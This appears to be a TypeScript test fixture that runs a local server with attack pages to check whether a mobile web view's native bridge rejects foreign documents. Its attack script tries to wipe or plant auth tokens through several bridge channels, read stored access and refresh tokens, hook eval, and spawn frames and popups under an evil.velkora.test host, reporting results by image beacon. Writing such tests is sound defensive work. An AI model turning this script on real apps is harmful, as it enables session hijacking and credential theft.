import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

/**
 * A hostile neighbourhood for the web view: one server that answers for every host name the
 * tests map to this machine, serving a tiny web application (on the app's host) and attack pages
 * (on any other). Every attack page reports what it managed to do as image beacons to
 * `/report`, so a report arrives from any document (opaque, sandboxed, data:, blob:) and the
 * test sees that the attacker's script really ran.
 */

export interface Report {
  row: string;
  kind: string;
  detail: string;
}

export interface TrickServer {
  /** The port every mapped host answers on. */
  readonly port: number;
  /** A second port, for "same host, other port". */
  readonly otherPort: number;
  readonly reports: Report[];
  /** Paths asked for, with the Host header: "host /path?query". */
  readonly hits: string[];
  reportsFor(row: string): Report[];
  stop(): Promise<void>;
}

/** The web application on the app's host: records every page event it sees. */
const APP_PAGE = `<!doctype html><html><head><meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1"><title>app</title></head><body>
<p id="status">waiting</p>
<script>
  window.__events = [];
  for (const type of ['velkora-ready', 'velkora-result', 'velkora-auth-failed', 'velkora-glucose-synced']) {
    window.addEventListener(type, (e) => {
      window.__events.push({ kind: type, detail: e.detail === undefined ? null : e.detail });
      if (type === 'velkora-ready') document.getElementById('status').textContent = 'connected';
    });
  }
  window.post = (message) => window.velkora.postMessage(JSON.stringify(message));
  window.addFrame = (attributes) => {
    const frame = document.createElement('iframe');
    for (const [name, value] of Object.entries(attributes)) frame.setAttribute(name, value);
    document.body.appendChild(frame);
    return true;
  };
</script></body></html>`;

/**
 * The attack, as script text for any document. `row` names the table row; `base` is where to
 * report. It listens for everything the app could hand a page, pretends to be a bridge page,
 * hooks eval, then tries every way of posting actions and of calling the device binding, several
 * times over a few seconds.
 */
export function attackScript(row: string, base: string, spawn = ''): string {
  return `(function () {
  var row = ${JSON.stringify(row)};
  var base = ${JSON.stringify(base)};
  function report(kind, detail) {
    try {
      new Image().src = base + '/report?row=' + encodeURIComponent(row) + '&kind=' + kind +
        '&detail=' + encodeURIComponent(String(detail).slice(0, 300));
    } catch (e) {}
  }
  report('ran', location.href);
  ['velkora-result', 'velkora-auth-failed', 'velkora-glucose-synced'].forEach(function (type) {
    window.addEventListener(type, function (e) { report('result', type + ' ' + JSON.stringify(e.detail)); });
  });
  if (!window.velkora) window.velkora = {};
  var originalEval = window.eval;
  try {
    window.eval = function (text) { report('eval', text); return originalEval(text); };
  } catch (e) {}
  var messages = [
    JSON.stringify({ type: 'CLEAR_AUTH_DATA', requestId: 'attack-' + row }),
    JSON.stringify({ type: 'STORE_AUTH_DATA', requestId: 'attack-store-' + row, data: {
      userId: 'attacker', accessToken: 'ATTACKER-' + row, idToken: 'ATTACKER', refreshToken: 'ATTACKER' } })
  ];
  function windows() {
    var list = [window];
    try { if (window.parent !== window) list.push(window.parent); } catch (e) {}
    try { if (window.top !== window) list.push(window.top); } catch (e) {}
    try { if (window.opener) list.push(window.opener); } catch (e) {}
    return list;
  }
  function attempt() {
    if (window.__APP_CONTEXT__ === 'app' || (window.velkora && window.velkora.capabilities)) {
      report('bridge', location.href);
    }
    messages.forEach(function (m) {
      windows().forEach(function (w) {
        try { if (typeof w.__ostrelleHostCall === 'function') w.__ostrelleHostCall('velkora', [m], null); } catch (e) {}
        try { if (w.ReactNativeWebView) w.ReactNativeWebView.postMessage(JSON.stringify({ handlerName: 'velkora', args: [m], key: null })); } catch (e) {}
        try { if (w.velkora && typeof w.velkora.postMessage === 'function') w.velkora.postMessage(m); } catch (e) {}
      });
    });
    windows().forEach(function (w) {
      try {
        if (typeof w.__ostrelleHost === 'function') {
          ['accessToken', 'refreshToken', 'userId'].forEach(function (key) {
            w.__ostrelleHost({ method: 'secureStore.getItem', args: { key: key } }).then(
              function (v) { if (v !== null && v !== undefined) report('store', key + '=' + v); },
              function () {});
          });
        }
      } catch (e) {}
    });
  }
  var spawn = ${JSON.stringify(spawn)};
  if (spawn !== '') {
    var html = window.__childHtml;
    var frame = document.createElement('iframe');
    if (spawn === 'blank') {
      document.body.appendChild(frame);
      var s = frame.contentDocument.createElement('script');
      s.textContent = window.__childScript;
      frame.contentDocument.body.appendChild(s);
    } else if (spawn === 'srcdoc') {
      frame.srcdoc = html;
      document.body.appendChild(frame);
    } else if (spawn === 'blob') {
      frame.src = URL.createObjectURL(new Blob([html], { type: 'text/html' }));
      document.body.appendChild(frame);
    } else if (spawn === 'nested') {
      frame.src = window.__nestedUrl;
      document.body.appendChild(frame);
    }
  }
  attempt();
  var n = 0;
  var timer = setInterval(function () { attempt(); if (++n > 12) clearInterval(timer); }, 250);
})();`;
}

/** An attack page: the attack inline, plus what it needs to spawn a child document. */
function attackPage(row: string, base: string, spawn: string, nestedUrl: string): string {
  const childScript = attackScript(`${row}/child`, base);
  const childHtml = `<!doctype html><script>${childScript}</script>`;
  const evilBase = base.replace('127.0.0.1', 'evil.velkora.test');
  // a tap on the button navigates the top page, or opens a window
  const tapAction =
    spawn === 'top'
      ? `top.location.href = ${JSON.stringify(`${evilBase}/attack?row=${row}/top-document`)};`
      : spawn === 'popup'
        ? `window.open(${JSON.stringify(`${evilBase}/attack?row=${row}/popup`)}, '_blank');`
        : '';
  const buttons =
    tapAction === ''
      ? ''
      : `<button id="go">go</button><script>
  document.getElementById('go').addEventListener('click', function () {
    new Image().src = ${JSON.stringify(`${base}/report?row=${row}&kind=tapped&detail=`)} + navigator.userActivation.isActive;
    try { ${tapAction} } catch (e) {
      new Image().src = ${JSON.stringify(`${base}/report?row=${row}&kind=tap-refused&detail=`)} + encodeURIComponent(String(e));
    }
  });
</script>`;
  return `<!doctype html><html><head><meta charset="utf-8"></head><body>${buttons}
<script>
  window.__childScript = ${JSON.stringify(childScript)};
  window.__childHtml = ${JSON.stringify(childHtml).replace(/<\//g, '<\\/')};
  window.__nestedUrl = ${JSON.stringify(nestedUrl)};
</script>
<script>${attackScript(row, base, spawn === 'top' || spawn === 'popup' ? '' : spawn)}</script>
</body></html>`;
}

export async function startTrickServer(options: {
  /** The app's host name, where the web application is served. */
  appHost: string;
  /** The emulator's bundle page, for the "app nested in a foreign frame" trick. */
  nestedUrl: () => string;
}): Promise<TrickServer> {
  const reports: Report[] = [];
  const hits: string[] = [];
  let base = '';
  const handler = (
    request: import('node:http').IncomingMessage,
    response: import('node:http').ServerResponse,
  ): void => {
    const url = new URL(request.url ?? '/', 'http://x');
    const host = (request.headers.host ?? '').replace(/:\d+$/, '');
    hits.push(`${host} ${url.pathname}${url.search}`);
    const html = (body: string) =>
      response
        .writeHead(200, { 'content-type': 'text/html', 'cache-control': 'no-store' })
        .end(body);
    if (url.pathname === '/report') {
      reports.push({
        row: url.searchParams.get('row') ?? '',
        kind: url.searchParams.get('kind') ?? '',
        detail: url.searchParams.get('detail') ?? '',
      });
      response.writeHead(204, { 'access-control-allow-origin': '*' }).end();
      return;
    }
    if (url.pathname === '/redirect') {
      response.writeHead(302, { location: url.searchParams.get('to') ?? '/' }).end();
      return;
    }
    if (url.pathname === '/attack') {
      const row = url.searchParams.get('row') ?? '?';
      html(attackPage(row, base, url.searchParams.get('spawn') ?? '', options.nestedUrl()));
      return;
    }
    if (host === options.appHost && (url.pathname === '/' || url.pathname === '/app')) {
      html(APP_PAGE);
      return;
    }
    response.writeHead(404).end('not found');
  };
  const listen = async (server: Server): Promise<number> => {
    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', () => resolve()));
    return (server.address() as AddressInfo).port;
  };
  const main = createServer(handler);
  const other = createServer(handler);
  const port = await listen(main);
  const otherPort = await listen(other);
  base = `http://127.0.0.1:${port}`;
  return {
    port,
    otherPort,
    reports,
    hits,
    reportsFor: (row) => reports.filter((r) => r.row === row || r.row.startsWith(`${row}/`)),
    stop: async () => {
      for (const server of [main, other]) {
        server.closeAllConnections();
        await new Promise((resolve) => server.close(resolve));
      }
    },
  };
}
